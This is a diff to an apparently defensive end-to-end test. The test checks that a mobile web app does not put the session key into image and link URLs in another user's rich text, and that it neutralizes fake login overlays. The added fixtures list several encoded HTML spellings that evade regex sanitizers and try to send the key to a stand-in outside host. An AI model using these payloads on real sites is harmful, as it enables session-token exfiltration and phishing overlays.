@@ -11,13 +11,28 @@ const SIGN_IN = '.kit-page[data-route="pages/login/login"]'
 const QUESTION = '.kit-page[data-route="pages/alone/mine/askAnswer/askAnswerDetails"]'
 const ARTICLE = '.kit-page[data-route="pages/alone/mine/details/details"]'
 const OUTSIDE = 'outside.example'
+// spellings that a pattern over the raw text misreads, each asking the outside host for a picture
+const SPELLINGS = [
+  `<img src="https://${OUTSIDE}/a.png?snkey={ZELSNKEY}">`,
+  `<img src="https://${OUTSIDE}/b.png?k={ZELSNKEY}">`,
+  `<img src="https://${OUTSIDE}/lt.png?a=<b>&snkey={ZELSNKEY}">`,
+  `<img src='https://${OUTSIDE}/lt1.png?a=<b>&snkey={ZELSNKEY}'>`,
+  `<img alt=">" src="https://${OUTSIDE}/gt.png?snkey={ZELSNKEY}">`,
+  `<img data-x='a>b' src="https://${OUTSIDE}/gt1.png?snkey={ZELSNKEY}">`,
+  `<img src="https&#58;//${OUTSIDE}/colon.png?snkey={ZELSNKEY}">`,
+  `<img src="&#104;ttps://${OUTSIDE}/letter.png?snkey={ZELSNKEY}">`,
+  `<img src="&#x2F;&#x2F;${OUTSIDE}/slashes.png?snkey={ZELSNKEY}">`,
+  `<img src="https:&#x2f;&#x2f;${OUTSIDE}/slashes1.png?snkey={ZELSNKEY}">`,
+  `<img title='>' src=https://${OUTSIDE}/unquoted.png?snkey={ZELSNKEY}>`,
+  `<img src="https:\\\\${OUTSIDE}\\back.png?snkey={ZELSNKEY}">`,
+]
 const CONTENT =
   '<p>闸瓦更换要点</p>' +
-  `<img src="https://${OUTSIDE}/a.png?snkey={ZELSNKEY}">` +
-  `<img src="https://${OUTSIDE}/b.png?k={ZELSNKEY}">` +
-  `<p><a href="https://${OUTSIDE}/c?snkey={ZELSNKEY}">说明</a></p>` +
+  SPELLINGS.join('') +
+  `<p><a href="https://${OUTSIDE}/c?snkey={ZELSNKEY}">说明</a><a href="&#x68;ttps://${OUTSIDE}/d?snkey={ZELSNKEY}">链接</a></p>` +
   '<img src="{ZELURI}?updid=36&snkey={ZELSNKEY}&fjroot=F1&fjname=own.png">' +
-  '<div class="overlay-probe" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff;color:#c00">请重新登录</div>'
+  '<div id="overlay-probe" class="van-overlay kit-page" data-v-7a3f21c0 style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff;color:#c00">请重新登录</div>' +
+  '<div id="lift-probe" class="van-nav-bar" style="transform:translateY(-400px);color:#c00">伪装的标题</div>'
 
 let base = ''
 let phone: Phone
@@ -49,21 +64,24 @@ beforeAll(async () => {
   expect(saved.id).toBe(0)
   sid = saved.data.sid
   phone = await openPhone()
-  await phone.context.route(`https://${OUTSIDE}/**`, (route) => {
-    outside.push(route.request().url())
-    return route.fulfill({ status: 204, body: '' })
-  })
+  await phone.context.route(
+    (url) => url.hostname === OUTSIDE,
+    (route) => {
+      outside.push(route.request().url())
+      return route.fulfill({ status: 204, body: '' })
+    },
+  )
   phone.page.on('request', (r) => {
     if (r.url().startsWith(base) && r.url().includes('updid=36')) own.push(r.url())
   })
-  // lina reads it
+  // the administrator reads it (others read a question once it has been reviewed)
   const { page } = phone
   await page.goto(base + '/')
   const form = page.locator(SIGN_IN + ' form')
   await form.waitFor()
   await page.locator(SIGN_IN + ' .login__consent .van-checkbox').tap()
-  await form.getByPlaceholder('请输入账号/手机号').fill('lina')
-  await form.getByPlaceholder('请输入密码').fill('li123')
+  await form.getByPlaceholder('请输入账号/手机号').fill('admin')
+  await form.getByPlaceholder('请输入密码').fill('admin@2024')
   await form.getByRole('button', { name: '登录' }).tap()
   await page.waitForFunction(() => location.hash.startsWith('#/pages/alone/mine/index/index'))
 }, 120_000)
@@ -85,14 +103,17 @@ describe('rich text of another user', () => {
     outside.length = 0
     own.length = 0
     await page.goto(`${base}/#/pages/alone/mine/${path}?sid=${encodeURIComponent(sid)}`)
-    await page.locator(`${scope} ${content} img`).nth(2).waitFor({ state: 'attached' })
+    await page.locator(`${scope} ${content} img`).nth(SPELLINGS.length).waitFor({ state: 'attached' })
     await page.waitForFunction(() => [...document.querySelectorAll('img')].every((i) => i.complete))
     const key = await liveKey(page)
     expect(key).toMatch(/^[0-9a-f]{48}$/)
 
-    // the outside images were asked for, with the placeholder left as stored
-    expect(outside.length).toBeGreaterThanOrEqual(2)
+    // the outside images were asked for, every spelling of them, with the placeholder left as stored
+    await expect.poll(() => new Set(outside.map((u) => new URL(u).pathname)).size).toBeGreaterThanOrEqual(SPELLINGS.length)
     for (const u of outside) expect(u).not.toContain(key)
+    // nor does the key stand anywhere else in what the page shows
+    const html = await page.locator(`${scope} ${content}`).innerHTML()
+    expect(html.split(key).length - 1).toBe(1)
     const hrefs = await page.locator(`${scope} ${content} a`).evaluateAll((as) => as.map((a) => a.getAttribute('href') ?? ''))
     expect(hrefs.every((h) => !h.includes(key))).toBe(true)
     // the platform's own file address still carries the key (asked for once; the article page may take it from the cache)
@@ -100,10 +121,13 @@ describe('rich text of another user', () => {
     expect(srcs.filter((s) => s.includes('snkey=' + key))).toEqual([`${base}/sysupd?updid=36&snkey=${key}&fjroot=F1&fjname=own.png`])
     if (path.startsWith('askAnswer')) expect(own.some((u) => u.includes('snkey=' + key))).toBe(true)
 
-    // the overlay is now ordinary text in the flow
-    const probe = page.locator(`${scope} .overlay-probe`)
+    // the overlay is now ordinary text in the flow, without the page's own classes and marks
+    const probe = page.locator(`${scope} #overlay-probe`)
     expect(await probe.evaluate((el) => getComputedStyle(el).position)).toBe('static')
     expect(await probe.evaluate((el) => getComputedStyle(el).zIndex)).toBe('auto')
+    expect(await probe.evaluate((el) => el.getAttributeNames().sort())).toEqual(['id', 'style'])
+    const lift = page.locator(`${scope} #lift-probe`)
+    expect(await lift.evaluate((el) => [getComputedStyle(el).transform, el.className])).toEqual(['none', ''])
     await phone.screenshot('session-key-' + name.replace(/\W+/g, '-'))
   })
 })
